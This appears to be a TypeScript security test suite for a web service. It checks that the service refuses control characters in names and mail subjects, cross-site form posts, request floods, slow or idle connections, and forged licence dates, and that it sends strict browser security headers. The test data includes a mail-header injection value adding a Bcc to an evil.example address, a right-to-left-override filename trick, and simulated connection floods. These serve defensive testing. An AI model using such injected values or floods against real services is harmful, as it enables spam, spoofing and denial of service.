import assert from 'node:assert/strict';
import crypto from 'node:crypto';
import fs from 'node:fs';
import http from 'node:http';
import net from 'node:net';
import os from 'node:os';
import path from 'node:path';
import { afterEach, describe, it } from 'node:test';
import type { Config } from '../config.ts';
import { openDatabase } from '../db/database.ts';
import { inlineCode } from '../headers.ts';
import { Outbox } from '../outbox.ts';
import {
  DEPARTMENT_EMAILS,
  DEV_TOKEN,
  FORM_CONTENT_TYPE,
  apiGet,
  companiesOf,
  createCompany,
  encodePairs,
  licenceDates,
  listen,
  newUser,
  orderFields,
  outbox,
  ownHost,
  postForm,
  registrationSign,
  signedIn,
  smsSign,
  SIGNING_KEY,
  startService,
  type Session,
  type TestService,
} from './harness.ts';
import { spawnService } from './service-process.ts';

let service: TestService | undefined;
// The variable is cleared because the Outbox test starts no service; otherwise the hook would
// close the previous one a second time.
afterEach(async () => {
  await service?.close();
  service = undefined;
});

/**
 * Stores the service before returning, so the hook closes it even when the test fails later.
 */
const start = async (overrides: Partial<Config> = {}) => {
  service = await startService(overrides);
  return service.app;
};

/**
 * Reads the stored users through the dev API, naming the service's own host. Tests count them to
 * show that a refused post registered nobody.
 */
const users = async () =>
  (await service!.app.inject({ method: 'GET', url: '/dev/api/users', headers: { host: ownHost(service!.app) } })).json()
    .users;

/** Texts that break a line or a mail header, each inside an otherwise ordinary name. */
const BREAKING = ['\r\nBcc: list@evil.example', '\n', '\0', '\x1b[31m', '\t', '\v', '\f', '\u0085', '\u2028', '\u2029'];

describe('control characters in one-line texts', () => {
  for (const breaking of BREAKING) {
    // Turns characters such as CR, LF and NUL into visible escapes, so the test name shows which
    // one failed.
    const shown = JSON.stringify(breaking);
    it(`refuse ${shown} in enterprise names, user names, e-mail addresses and mail subjects`, async () => {
      const app = await start();
      const user = await newUser(app);
      // The text stands at the end, where trimming would quietly drop a newline or a tab; the test
      // demands a refusal instead.
      const title = `Co${breaking}`;
      const created = await apiGet(
        app,
        '/api/user/createCompany/',
        signedIn(user, { user_id: user.user_id, title, mfo: '12345678' }),
      );
      assert.equal(created.status, 400, 'createCompany');
      // Creates a valid company so that the rename has a target. The list must then hold just
      // "Co", which proves that neither refused title was stored.
      const id = await createCompany(app, user, 'Co', '12345678');
      const renamed = await apiGet(app, '/api/user/RenameCompany/', signedIn(user, { company_id: id, title }));
      assert.equal(renamed.status, 400, 'RenameCompany');
      assert.deepEqual(
        (await companiesOf(app, user)).map((c) => c.title),
        ['Co'],
      );

      const email = `ivan${breaking}@example.com`;
      // The first form has the break only in the name, the second only in the address, so each
      // field is shown to be checked by itself.
      for (const fields of [
        { name: `Іван${breaking}`, email: 'ivan@example.com' },
        { name: 'Іван', email },
      ]) {
        // The signature is made for this very address, so a wrong signature cannot be the cause of
        // the 400.
        const form = { action: 'reg', ...fields, phone: '+380501112299', sign: registrationSign(fields.email) };
        assert.equal((await postForm(app, '//reg_app.php', form)).body, 400, JSON.stringify(fields));
      }
      // The one user left is the one newUser registered at the start.
      assert.equal((await users()).length, 1);

      // The recipient is a known department, which leaves the subject as the only reason to
      // refuse.
      const mail = signedIn(user, { email: DEPARTMENT_EMAILS[0]!, subject: `Питання${breaking}`, message: 'Текст' });
      assert.equal((await apiGet(app, '/api/user/sendMail/', mail)).status, 400, 'sendMail');
      assert.deepEqual(await outbox(app), []);
    });
  }

  const unreadable: [string, string][] = [
    ['a right-to-left override', 'Рахунок \u202eexe.fdp'],
    ['an isolate', 'Рахунок \u2067عربي\u2069'],
    ['nothing visible', '\u200b\u3164\u0301'],
  ];
  for (const [what, text] of unreadable) {
    it(`refuse a user name and a mail subject holding ${what}`, async () => {
      const app = await start();
      const user = await newUser(app);
      const email = 'ivan@example.com';
      const form = { action: 'reg', name: text, email, phone: '+380501112299', sign: registrationSign(email) };
      assert.equal((await postForm(app, '//reg_app.php', form)).body, 400);
      assert.equal((await users()).length, 1);
      const mail = signedIn(user, { email: DEPARTMENT_EMAILS[0]!, subject: text, message: 'Текст' });
      const sent = (await apiGet(app, '/api/user/sendMail/', mail)).status;
      assert.equal(sent, what === 'nothing visible' ? 200 : 400);
    });
  }

  it('store a user name typed decomposed (NFD) composed, as one name', async () => {
    const app = await start();
    const email = 'ivan@example.com';
    const name = 'Їжак Йосип'.normalize('NFD');
    const form = { action: 'reg', name, email, phone: '+380501112299', sign: registrationSign(email) };
    assert.equal((await postForm(app, '//reg_app.php', form)).body, 200);
    assert.equal((await users())[0].name, 'Їжак Йосип');
  });

  it('keep a message body of many lines', async () => {
    const app = await start();
    const user = await newUser(app);
    // Mixes CRLF, a bare LF and a tab, all of which must come back unchanged: the rule for
    // one-line texts does not extend to message bodies.
    const message = 'Рядок 1\r\nРядок 2\n\tРядок 3';
    const mail = signedIn(user, { email: DEPARTMENT_EMAILS[0]!, subject: 'Питання', message });
    assert.equal((await apiGet(app, '/api/user/sendMail/', mail)).status, 200);
    assert.equal((await outbox(app))[0].body, message);
  });
});

describe('malformed requests', () => {
  it('refuse a value that is not UTF-8 instead of storing U+FFFD', async () => {
    const app = await start();
    const user = await newUser(app);
    // The title is appended by hand because an encoder would produce valid UTF-8. The bytes FF and
    // FE never occur in UTF-8.
    const query = `${encodePairs(signedIn(user, { user_id: user.user_id, mfo: '12345678' }))}&title=Co%FF%FE`;
    const created = await app.inject({ method: 'GET', url: `/api/user/createCompany/?${query}` });
    assert.equal(created.statusCode, 400);
    assert.equal(created.json().status, 'error');
    // Works on buffers, since a string payload would be encoded as UTF-8 and could not carry a
    // broken byte. The name comes last so that its bytes can simply be appended.
    const form = (name: string | Buffer) =>
      app.inject({
        method: 'POST',
        url: '//reg_app.php',
        headers: { 'content-type': FORM_CONTENT_TYPE },
        payload: Buffer.concat([
          Buffer.from(
            `action=reg&email=ivan%40example.com&phone=%2B380501112299&sign=${registrationSign('ivan@example.com')}&name=`,
          ),
          Buffer.from(name),
        ]),
      });
    // C3 announces a two-byte character, but 28 is "(" and cannot continue it. The same pair is
    // sent percent-encoded here and as raw bytes next.
    assert.equal((await form('%C3%28')).json(), 400);
    assert.equal((await form(Buffer.from([0xc3, 0x28]))).json(), 400);
    assert.deepEqual(await companiesOf(app, user), []);
    assert.equal((await users()).length, 1);
    // EF BF BD is the valid encoding of U+FFFD itself. Refusing any decoded text that contains
    // this character would therefore fail here.
    assert.equal((await form('%EF%BF%BD')).json(), 200, 'a U+FFFD the caller meant is kept');
  });

  it('refuse a registration sent as JSON, however well signed', async () => {
    const app = await start();
    const email = 'ivan@example.com';
    const fields = { action: 'reg', name: 'Іван', email, phone: '+380501112299', sign: registrationSign(email) };
    // An object payload is sent by inject as JSON with the matching content type. The fields would
    // pass as a form, so only the format can be the reason for the refusal.
    const answer = await app.inject({ method: 'POST', url: '//reg_app.php', payload: fields });
    assert.equal(answer.json(), 400);
    assert.equal((await users()).length, 0);
  });

  it('answer an HTTP/1.1 request without Host in the JSON envelope', async () => {
    await start();
    const base = await listen(service!);
    const answer = await new Promise<string>((resolve) => {
      // A raw socket is used because HTTP clients add the Host header themselves. "Connection:
      // close" makes the server end the connection, which is what completes the promise.
      const socket = net.connect(Number(new URL(base).port), '127.0.0.1', () =>
        socket.write('GET /settings.json HTTP/1.1\r\nConnection: close\r\n\r\n'),
      );
      let data = '';
      socket.setEncoding('utf8');
      socket.on('data', (chunk) => (data += String(chunk)));
      socket.on('end', () => resolve(data));
    });
    assert.match(answer, /^HTTP\/1\.1 400 /);
    assert.match(answer, /content-type: application\/json/i);
    // The body starts after the first blank line, so the split separates it from the headers.
    assert.equal(JSON.parse(answer.split('\r\n\r\n')[1]!).status, 'error');
  });
});

describe('forged licence dates', () => {
  const MONTH = 'Ліцензія на 1 місяць';
  const YEAR = 'Ліцензія на 12 місяців';
  const NO_TERM = 'Встановлення та налаштування';
  const PRICES: Record<string, number> = { [MONTH]: 150, [YEAR]: 1200, [NO_TERM]: 500 };
  /**
   * What, the service's today, a licence already ordered (12 months), the variant, the latest term taken
   * (none: every term is refused) and the terms refused.
   */
  const cases: [string, [number, number, number], string | undefined, string, string | undefined, string[]][] = [
    ['a month from 31 January, rolled over to 3 March', [2027, 1, 31], undefined, MONTH, '03.03.2027', ['04.03.2027']],
    ['a month from tomorrow, for a phone a day ahead', [2027, 2, 27], undefined, MONTH, '28.03.2027', ['29.03.2027']],
    ['12 months from 29 February, 1 March', [2028, 2, 29], undefined, YEAR, '01.03.2029', ['02.03.2029']],
    ['an early renewal, from the running licence', [2027, 1, 31], '31.01.2028', MONTH, '02.03.2028', ['03.03.2028']],
    ['a variant without a term', [2027, 1, 31], undefined, NO_TERM, 'null', ['01.02.2027']],
    [
      'dates that are no days of the calendar, or far ahead',
      [2027, 1, 31],
      undefined,
      MONTH,
      undefined,
      ['31.12.9999', '00.00.0000', '99.99.2030', '31.02.2030', '29.02.2027', '2027-03-03', '3.3.2027'],
    ],
  ];
  for (const [what, [year, month, date], running, variant, latest, refused] of cases) {
    it(`addProductToCompany takes ${latest ?? 'no term'} and refuses ${refused.join(', ')}: ${what}`, async () => {
      service = await startService({}, { now: () => new Date(year, month - 1, date, 12).getTime() });
      const { app } = service;
      const user = await newUser(app);
      const company = await createCompany(app, user, 'Фірма', '12345678');
      const order = (name: string, term: string) =>
        apiGet(app, '/api/user/addProductToCompany/', {
          ...orderFields(user, company, term),
          'product[name]': name,
          'product[price]': PRICES[name]!,
        });
      const reported = async () => (await licenceDates(app, user, company))['M.E.Doc Звітність'];
      if (running) assert.equal((await order(YEAR, running)).status, 200, 'the running licence');
      for (const term of refused) {
        const answer = await order(variant, term);
        assert.deepEqual([answer.status, answer.body.status], [400, 'error'], term);
      }
      assert.equal(await reported(), running ?? null, 'no refused term reported');
      if (latest) {
        assert.equal((await order(variant, latest)).status, 200, latest);
        assert.equal(await reported(), latest === 'null' ? '' : latest);
      }
    });
  }
});

describe('cross-site form posts', () => {
  // Without an origin the header is left out altogether, which differs from the text "null" that
  // browsers send for opaque origins.
  const post = (path: string, fields: Record<string, string>, origin?: string) =>
    service!.app.inject({
      method: 'POST',
      url: path,
      headers: { 'content-type': FORM_CONTENT_TYPE, ...(origin === undefined ? {} : { origin }) },
      payload: encodePairs(fields),
    });
  // Gives each n its own address and phone, so that registrations do not collide. It must be a
  // single digit for the phone to keep its twelve digits.
  const registration = (n: number) => {
    const email = `ivan${n}@example.com`;
    return { action: 'reg', name: 'Іван', email, phone: `+38050111220${n}`, sign: registrationSign(email) };
  };
  const sms = { action: 'send', code: '1234', phone: '+380501112233', sign: smsSign('1234') };

  it('refuse a post from a page of another site, and take the app and its own pages', async () => {
    await start({ publicUrl: 'https://app.tarnel.example' });
    // The third origin merely begins with a loopback address, and the last has a familiar host and
    // port but uses https.
    for (const origin of ['http://evil.example', 'null', 'http://127.0.0.1.evil.example', 'https://localhost:8100']) {
      for (const [path, fields] of [
        ['//send_sms.php', sms],
        ['//reg_app.php', registration(0)],
      ] as const) {
        const answer = await post(path, fields, origin);
        // These form addresses answer with a bare number, so the code is expected both as the HTTP
        // status and as the whole JSON body.
        assert.deepEqual([answer.statusCode, answer.json()], [403, 403], `${path} from ${origin}`);
      }
    }
    assert.deepEqual(await outbox(service!.app), []);
    assert.equal((await users()).length, 0);
    const callers = [
      undefined,
      'https://app.tarnel.example',
      'http://localhost',
      'capacitor://localhost',
      'http://localhost:4200',
    ];
    // Numbers start at 1, giving every caller a registration of its own; all of them must be
    // accepted, including the one that sends no Origin.
    for (const [n, origin] of callers.entries()) {
      assert.equal((await post('//reg_app.php', registration(n + 1), origin)).json(), 200, String(origin));
      assert.equal((await post('//send_sms.php', sms, origin)).json(), 200, String(origin));
    }
  });
});

describe('floods', () => {
  const window = 60_000;
  // The remote address decides which client's budget a post is charged to, so one test can play
  // several clients.
  const form = (path: string, fields: Record<string, string>, remoteAddress: string) =>
    service!.app.inject({
      method: 'POST',
      url: path,
      remoteAddress,
      headers: { 'content-type': FORM_CONTENT_TYPE },
      payload: encodePairs(fields),
    });

  it('a burst of registrations from one client is cut off with a bare 429, others still register', async () => {
    await start({ registrationsPerClient: { max: 3, windowMs: window } });
    const probe = (n: number, client: string) => {
      const email = `probe${n}@example.com`;
      return form(
        '//reg_app.php',
        { action: 'reg', name: 'Проба', email, phone: `+38050000000${n}`, sign: registrationSign(email) },
        client,
      );
    };
    // Uses up the budget of three, so the fourth post from this address is the first one refused.
    for (const n of [1, 2, 3]) assert.equal((await probe(n, '10.0.0.1')).json(), 200);
    const refused = await probe(4, '10.0.0.1');
    assert.deepEqual([refused.statusCode, refused.json()], [429, 429]);
    assert.match(String(refused.headers['retry-after']), /^\d+$/);
    // This number is already registered, yet the answer is the same 429 as for a new one, so it
    // tells the caller nothing about who is registered.
    assert.equal((await probe(1, '10.0.0.1')).json(), 429, 'no oracle for a registered number either');
    assert.equal((await probe(5, '10.0.0.2')).json(), 200);
    // Three registrations from the first client and one from the second make four.
    assert.equal((await users()).length, 4);
  });

  it('unsigned or malformed SMS posts do not spend the number’s budget, though they spend the client’s', async () => {
    await start({ smsPerPhone: { max: 2, windowMs: window }, smsPerClient: { max: 8, windowMs: window } });
    const phone = '+380501234567';
    // Each entry breaks one thing: no signature, a signature for another code, a letter in the
    // code, an unknown action, and a signature of the right length but wrong content.
    const forged: Record<string, string>[] = [
      { action: 'send', code: '1234', phone },
      { action: 'send', code: '1234', phone, sign: smsSign('4321') },
      { action: 'send', code: '12a4', phone, sign: smsSign('12a4') },
      { action: 'push', code: '1234', phone, sign: smsSign('1234') },
      { action: 'send', code: '1234', phone, sign: 'A'.repeat(32) },
    ];
    // Spends five of the eight posts the first client has, all naming the number used below.
    for (const fields of forged) assert.notEqual((await form('//send_sms.php', fields, '10.0.0.1')).json(), 200);
    const genuine = { action: 'send', code: '1234', phone, sign: smsSign('1234') };
    // A second client sends the valid posts. Two succeed and the third is refused, so the number's
    // budget of two was still whole after the five bad posts.
    assert.equal((await form('//send_sms.php', genuine, '10.0.0.2')).json(), 200);
    assert.equal((await form('//send_sms.php', genuine, '10.0.0.2')).json(), 200);
    assert.equal((await form('//send_sms.php', genuine, '10.0.0.2')).statusCode, 429, 'the number’s budget');
    // Three more bad posts bring the first client to 5 + 3 = 8, its full budget; the ninth is then
    // refused.
    for (let tries = 0; tries < 3; tries += 1)
      assert.notEqual((await form('//send_sms.php', forged[0]!, '10.0.0.1')).statusCode, 429);
    assert.equal((await form('//send_sms.php', forged[0]!, '10.0.0.1')).statusCode, 429, 'the client’s budget');
    assert.equal((await outbox(service!.app)).length, 2);
  });

  it('addresses of one IPv6 /64 share one login budget, and an IPv4 address mapped into IPv6 shares its own', async () => {
    await start({ loginsPerClient: { max: 3, windowMs: window } });
    const login = (remoteAddress: string) =>
      service!.app.inject({
        url: `/api/user/login/?${encodePairs({ username: '+380671112233', password: '+380671112233' })}`,
        remoteAddress,
      });
    const statuses = async (addresses: string[]) => {
      const answers: number[] = [];
      for (const address of addresses) answers.push((await login(address)).statusCode);
      return answers;
    };
    const subnet = Array.from({ length: 10 }, (_, i) => `2001:db8:7:1::${(i + 1).toString(16)}`);
    assert.deepEqual(await statuses(subnet), [401, 401, 401, 429, 429, 429, 429, 429, 429, 429]);
    assert.equal((await login('2001:db8:7:2::1')).statusCode, 401, 'the next /64 is another client');
    assert.deepEqual(
      await statuses(['198.51.100.7', '::ffff:198.51.100.7', '198.51.100.7', '::ffff:c633:6407']),
      [401, 401, 401, 429],
    );
  });

  it('a flood of SMS to other numbers does not make the service forget a number’s budget', async () => {
    await start({ smsPerPhone: { max: 2, windowMs: window }, smsPerClient: { max: 100_000, windowMs: window } });
    const sms = (phone: string) =>
      form('//send_sms.php', { action: 'send', code: '1234', phone, sign: smsSign('1234') }, '10.0.0.1');
    const victim = '+380501234567';
    assert.deepEqual([(await sms(victim)).statusCode, (await sms(victim)).statusCode], [200, 200]);
    for (let n = 0; n < 5100; n += 1) await sms(`+38063${String(n).padStart(7, '0')}`);
    assert.equal((await sms(victim)).statusCode, 429);
  });

  it('orders and department messages are bounded per user, in the JSON envelope', async () => {
    const app = await start({
      ordersPerUser: { max: 2, windowMs: window },
      mailsPerUser: { max: 2, windowMs: window },
    });
    const user = await newUser(app);
    const other = await newUser(app);
    const company = await createCompany(app, user, 'Фірма', '12345678');
    const order = () => apiGet(app, '/api/user/addProductToCompany/', orderFields(user, company));
    const mail = (session: Session) =>
      apiGet(
        app,
        '/api/user/sendMail/',
        signedIn(session, { email: DEPARTMENT_EMAILS[0]!, subject: 'Тема', message: 'x'.repeat(9000) }),
      );
    // The calls are awaited one after another, so both orders are counted before the third is
    // sent.
    assert.deepEqual([(await order()).status, (await order()).status], [200, 200]);
    const refused = await order();
    assert.equal(refused.status, 429);
    assert.equal(refused.body.status, 'error');
    assert.deepEqual(
      [(await mail(user)).status, (await mail(user)).status, (await mail(user)).status],
      [200, 200, 429],
    );
    assert.equal((await mail(other)).status, 200);
    // Two invoices, two messages from the first user and one from the other make five; the refused
    // calls added none.
    assert.equal((await outbox(app)).length, 5);
  });

  it('a user keeps only the newest device tokens, each of at most 512 characters', async () => {
    const app = await start({ maxDeviceTokensPerUser: 3 });
    const user = await newUser(app);
    const send = async (token: string) =>
      (await apiGet(app, '/api/user/sendToken/', signedIn(user, { os_type: 'android', token }))).status;
    const tokens = async () =>
      (await users()).flatMap((u: any) => u.device_tokens.map((t: any) => t.token as string)).sort();
    for (const token of ['t1', 't2', 't3', 't4', 't1', 't5']) assert.equal(await send(token), 200);
    assert.deepEqual(await tokens(), ['t1', 't4', 't5']);
    assert.equal(await send('f'.repeat(513)), 400);
    assert.equal(await send('f'.repeat(512)), 200);
    assert.deepEqual(await tokens(), ['f'.repeat(512), 't1', 't5']);
  });

  it('a user creates at most MAX_ENTERPRISES_PER_USER enterprises, and at most NEW_ENTERPRISES_PER_USER a window', async () => {
    const app = await start({ maxEnterprisesPerUser: 3, newEnterprisesPerUser: { max: 5, windowMs: window } });
    const [user, other] = [await newUser(app), await newUser(app)];
    const create = async (session: Session, mfo: string) =>
      (
        await apiGet(
          app,
          '/api/user/createCompany/',
          signedIn(session, { user_id: session.user_id, title: 'Фірма', mfo }),
        )
      ).status;
    const statuses: number[] = [];
    for (const n of [1, 2, 3, 4]) statuses.push(await create(user, `1000000${n}`));
    assert.deepEqual(statuses, [200, 200, 200, 403]);
    const [first] = await companiesOf(app, user);
    const deleted = signedIn(user, { user_id: user.user_id, all: 0, company_id: first.company_id });
    assert.equal((await apiGet(app, '/api/user/deleteCompany', deleted)).status, 200);
    assert.deepEqual([await create(user, '10000005'), await create(user, '10000006')], [200, 429]);
    assert.equal(await create(other, '10000007'), 200);
    assert.equal((await companiesOf(app, user)).length, 3);
  });

  it('the outbox reports a flood that pushes out messages of the last hour', () => {
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'tarnel-outbox-'));
    const db = openDatabase(path.join(dir, 'db.sqlite'));
    const reports: [number, number][] = [];
    // Capacity is two messages. The callback receives how many were dropped and how many of those
    // were less than an hour old.
    const box = new Outbox(db, 2, (dropped, ofLastHour) => reports.push([dropped, ofLastHour]));
    box.sms('+380670000001', '1001');
    // Runs while only the first message exists, so it alone becomes two hours old.
    db.prepare("UPDATE outbox SET created_at = datetime('now', '-2 hours')").run();
    box.sms('+380670000002', '1002');
    box.sms('+380670000003', '1003');
    box.email('a@example.com', 'S', 'B');
    // The third message pushes out the aged one, giving [1, 0]. The e-mail then pushes out the
    // second, which is recent, giving [1, 1].
    assert.deepEqual(reports, [
      [1, 0],
      [1, 1],
    ]);
    // The database is closed before its directory is removed, because some systems refuse to
    // delete an open file.
    db.close();
    fs.rmSync(dir, { recursive: true, force: true });
  });
});

describe('slow clients', () => {
  /**
   * Opens a connection that sends the headers of a post and, once the service has taken them (its
   * "100 Continue"), the first byte of a body it never finishes.
   */
  const slowBody = (base: string) =>
    new Promise<{ socket: net.Socket; answer: Promise<string> }>((resolve) => {
      const { host, port } = new URL(base);
      const socket = net.connect(Number(port), '127.0.0.1', () =>
        socket.write(
          `POST //send_sms.php HTTP/1.1\r\nHost: ${host}\r\nContent-Type: ${FORM_CONTENT_TYPE}\r\n` +
            'Content-Length: 100\r\nExpect: 100-continue\r\n\r\n',
        ),
      );
      let data = '';
      // Resolves on close and not on the first data, so awaiting it also proves that the
      // connection has ended. The interim 100 response is cut off to leave the final one.
      const answer = new Promise<string>((done) =>
        socket.on('close', () => done(data.replace(/^HTTP\/1\.1 100 Continue\r\n\r\n/, ''))),
      );
      socket.setEncoding('utf8');
      // A reset by the server raises an error event, which would end the process if unhandled; the
      // close event still follows.
      socket.on('error', () => {});
      socket.on('data', (chunk) => {
        // No data yet means this chunk is the first, the 100 Continue. Only then is one of the
        // promised 100 bytes sent.
        if (data === '') {
          socket.write('a');
          resolve({ socket, answer });
        }
        data += String(chunk);
      });
    });

  it('a body that never arrives is answered 408 and its connection closed', async () => {
    await start({ requestTimeoutMs: 300 });
    const { answer } = await slowBody(await listen(service!));
    const text = await answer;
    assert.match(text, /^HTTP\/1\.1 408 /);
    assert.equal(JSON.parse(text.split('\r\n\r\n')[1]!).status, 'error');
  });

  // The time limit turns a close that waits for the unfinished bodies into a failure instead of a
  // hanging run.
  it('closing the service closes connections that are still sending', { timeout: 10_000 }, async () => {
    await start();
    const base = await listen(service!);
    const slow = await Promise.all(Array.from({ length: 20 }, () => slowBody(base)));
    await service!.app.close();
    // Waits until every client has seen its connection close, so that the destroyed flags below
    // are settled.
    await Promise.all(slow.map(({ answer }) => answer));
    assert.ok(slow.every(({ socket }) => socket.destroyed));
    assert.equal(service!.app.server.listening, false);
  });
});

describe('connection floods', () => {
  /** Connections from `localAddress` that send nothing, once each is open or refused. */
  const idle = async (base: string, localAddress: string, count: number) => {
    const sockets = await Promise.all(
      Array.from(
        { length: count },
        () =>
          new Promise<net.Socket>((resolve) => {
            const socket = net.connect({ port: Number(new URL(base).port), host: '127.0.0.1', localAddress });
            socket.on('error', () => {});
            socket.once('connect', () => resolve(socket));
            socket.once('close', () => resolve(socket));
          }),
      ),
    );
    await new Promise((resolve) => setTimeout(resolve, 200));
    return sockets;
  };
  const stillOpen = (sockets: net.Socket[]) => sockets.filter((socket) => !socket.destroyed).length;

  /** The status of a GET, or the error that ended it; a request unanswered in 5 s counts as an error. */
  const get = (base: string, path: string, options: { localAddress: string; agent?: http.Agent }) =>
    new Promise<number | string>((resolve) => {
      const request = http.get(`${base}${path}`, { agent: false, ...options, timeout: 5000 }, (response) => {
        response.resume();
        response.once('end', () => resolve(response.statusCode ?? 0));
      });
      request.once('timeout', () => request.destroy(new Error('no answer')));
      request.once('error', (error: NodeJS.ErrnoException) => resolve(error.code ?? error.message));
    });

  it(
    'one address holding many idle connections leaves the others served, at the descriptor limit too',
    {
      timeout: 60_000,
    },
    async () => {
      const www = fs.mkdtempSync(path.join(os.tmpdir(), 'tarnel-www-'));
      fs.writeFileSync(path.join(www, 'settings.json'), '{"formSigningKey":"k"}');
      const running = await spawnService(
        {
          SIGNING_KEY,
          MODE: 'test',
          DEPARTMENT_EMAILS: DEPARTMENT_EMAILS.join(','),
          WWW_DIR: www,
          MAX_CONNECTIONS_PER_CLIENT: '50',
          KEEP_ALIVE_SECONDS: '60',
        },
        { openFiles: 256 },
      );
      const kept = new http.Agent({ keepAlive: true, maxSockets: 1 });
      const floods: net.Socket[] = [];
      try {
        const early = { localAddress: '127.0.0.3', agent: kept };
        assert.equal(await get(running.base, '/settings.json', early), 200);
        floods.push(...(await idle(running.base, '127.0.0.2', 400)));
        assert.equal(await get(running.base, '/settings.json', { localAddress: '127.0.0.4' }), 200);
        assert.equal(stillOpen(floods), 50);
        for (let n = 10; n < 20; n += 1) floods.push(...(await idle(running.base, `127.0.0.${n}`, 50)));
        assert.ok(stillOpen(floods) < 256, 'the total stays below the descriptor limit');
        assert.equal(await get(running.base, '/settings.json', early), 200, 'files still open for a client served');
      } finally {
        floods.forEach((socket) => socket.destroy());
        kept.destroy();
        await running.stop();
        fs.rmSync(www, { recursive: true, force: true });
      }
    },
  );

  it('closes a connection left idle after its answer, and one that never sends a request', async () => {
    await start({ keepAliveMs: 300, headersTimeoutMs: 300 });
    const base = await listen(service!);
    const open = () => {
      const socket = net.connect(Number(new URL(base).port), '127.0.0.1');
      socket.on('data', () => {});
      const closed = Promise.race([
        new Promise((resolve) => socket.once('close', () => resolve('closed'))),
        new Promise((resolve) => setTimeout(() => resolve('still open after 3 s'), 3000)),
      ]);
      return { socket, closed };
    };
    const [kept, silent] = [open(), open()];
    kept.socket.write(`GET /settings.json HTTP/1.1\r\nHost: ${new URL(base).host}\r\n\r\n`);
    const answer = await new Promise((resolve) => kept.socket.once('data', (data) => resolve(String(data))));
    assert.match(String(answer), /^HTTP\/1\.1 404 /);
    assert.deepEqual(await Promise.all([kept.closed, silent.closed]), ['closed', 'closed']);
    kept.socket.destroy();
    silent.socket.destroy();
  });
});

describe('browser headers', () => {
  const EARLY = "window.early = fetch('settings.json');";
  const LOADER = "document.querySelectorAll('link[data-media]').forEach(function (l) { l.media = 'all'; });";
  const HANDLER = "this.media='all'";
  const page = (early: string) =>
    `<!doctype html><html><head><script>${early}</script>` +
    "<!-- <script>alert('left out')</script> -->" +
    `<link rel="stylesheet" href="styles.css" media="print" onload="${HANDLER}">` +
    '<script src="main.js" type="module"></script></head>' +
    `<body><p title="a > b">App</p><script>${LOADER}</script></body></html>`;
  const hash = (code: string) => `'sha256-${crypto.createHash('sha256').update(code).digest('base64')}'`;
  const directives = (policy: unknown) =>
    new Map(
      String(policy)
        .split(';')
        .map((directive) => directive.trim().split(/\s+/))
        .map(([name = '', ...sources]) => [name, sources]),
    );

  let www: string;
  const startWithApp = async (early = EARLY) => {
    www ??= fs.mkdtempSync(path.join(os.tmpdir(), 'tarnel-www-'));
    fs.writeFileSync(path.join(www, 'index.html'), page(early));
    fs.writeFileSync(path.join(www, 'main.js'), 'export {};');
    fs.writeFileSync(
      path.join(www, 'settings.json'),
      JSON.stringify({ serviceBaseUrl: 'https://service.tarnel.example', formSigningKey: 'k' }),
    );
    return startService({ wwwDir: www });
  };
  afterEach(() => {
    if (www) fs.rmSync(www, { recursive: true, force: true });
    www = undefined!;
  });

  it('each kind of answer forbids sniffing, framing and referrers, and carries the policy of the app or the console', async () => {
    service = await startWithApp();
    const base = await listen(service);
    const user = await newUser(service.app);
    const asked: [string, () => Promise<Headers | Record<string, unknown>>, 'app' | 'dev' | 'none'][] = [
      ['the app', () => fetched('/'), 'app'],
      ['a file of the app', () => fetched('/main.js'), 'app'],
      ['settings.json', () => fetched('/settings.json'), 'app'],
      ['a picture', () => fetched('/media/news-bas.svg'), 'app'],
      ['an operation', () => fetched(`/api/user/getGroups/?${encodePairs(signedIn(user))}`), 'app'],
      ['a refused operation', () => fetched('/api/user/getGroups/'), 'app'],
      ['HEAD on an operation', () => fetched('/api/user/getGroups/', { method: 'HEAD' }), 'app'],
      [
        'a form post',
        () =>
          fetched('//send_sms.php', {
            method: 'POST',
            headers: { 'content-type': FORM_CONTENT_TYPE },
            body: 'action=send',
          }),
        'app',
      ],
      ['an unknown address', () => fetched('/nowhere'), 'app'],
      ['a malformed address', () => fetched('/api/user/getGroups%ZZ/'), 'none'],
      ['the dev console', () => fetched('/dev/'), 'dev'],
      ['the dev console named twice-slashed', () => fetched('//dev/'), 'dev'],
      ['the dev API', () => fetched('/dev/api/users'), 'dev'],
      [
        'a dev address refused for its name',
        () => fetched('/dev/api/users', { headers: { host: 'evil.example' } }),
        'dev',
      ],
      ['the push stream', () => fetched('/dev/push/stream'), 'dev'],
      ['an unreadable request', () => raw('GET /\x01 HTTP/1.1\r\n\r\n'), 'none'],
      ['a request without Host', () => raw('GET / HTTP/1.1\r\nConnection: close\r\n\r\n'), 'app'],
    ];
    async function fetched(url: string, init: RequestInit = {}) {
      const abort = new AbortController();
      const response = await fetch(`${base}${url}`, { ...init, signal: abort.signal });
      abort.abort();
      return response.headers;
    }
    function raw(text: string) {
      return new Promise<Record<string, unknown>>((resolve) => {
        const socket = net.connect(Number(new URL(base).port), '127.0.0.1', () => socket.write(text));
        let data = '';
        socket.setEncoding('utf8');
        socket.on('data', (chunk) => (data += String(chunk)));
        socket.on('end', () =>
          resolve(
            Object.fromEntries(
              data
                .split('\r\n\r\n')[0]!
                .split('\r\n')
                .slice(1)
                .map((line) => [line.split(':')[0]!.toLowerCase(), line.slice(line.indexOf(':') + 1).trim()]),
            ),
          ),
        );
      });
    }
    const header = (headers: Headers | Record<string, unknown>, name: string) =>
      headers instanceof Headers ? headers.get(name) : headers[name];
    for (const [what, ask, policy] of asked) {
      const headers = await ask();
      assert.deepEqual(
        ['x-content-type-options', 'referrer-policy', 'x-frame-options'].map((name) => header(headers, name)),
        ['nosniff', 'no-referrer', 'DENY'],
        what,
      );
      const csp = directives(header(headers, 'content-security-policy'));
      assert.deepEqual(csp.get('frame-ancestors'), ["'none'"], `${what}: framing`);
      assert.deepEqual(csp.get('default-src'), [policy === 'app' ? "'self'" : "'none'"], `${what}: policy`);
      assert.equal(csp.has('script-src'), policy !== 'none', `${what}: scripts`);
    }
  });

  it('the app’s policy allows the inline scripts and handler of the index.html served, by hash, and nothing else inline', async () => {
    service = await startWithApp();
    const base = await listen(service);
    const policy = directives((await fetch(`${base}/`)).headers.get('content-security-policy'));
    assert.deepEqual(
      [...policy.get('script-src')!].sort(),
      ["'self'", "'unsafe-hashes'", hash(EARLY), hash(LOADER), hash(HANDLER)].sort(),
    );
    const services = ["'self'", base, 'https://service.tarnel.example'];
    assert.deepEqual(policy.get('connect-src'), services);
    assert.deepEqual(policy.get('img-src'), ["'self'", 'data:', ...services.slice(1)]);
    for (const [name, sources] of [
      ['default-src', ["'self'"]],
      ['worker-src', ["'self'"]],
